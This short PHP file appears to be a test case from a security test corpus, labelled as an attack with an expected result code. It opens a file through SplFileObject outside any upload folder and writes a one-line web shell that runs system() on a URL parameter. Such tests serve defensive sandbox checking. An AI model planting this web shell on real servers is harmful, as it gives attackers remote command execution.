<?php
// Attack: SplFileObject opened on a PHP name outside every upload folder, then webshell code
// written.
// expect: 32018
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$f = new SplFileObject("$O/spl-shell.php", 'w');
$f->fwrite('<?php system($_GET[1]);');
echo "ATTACK-RAN\n";
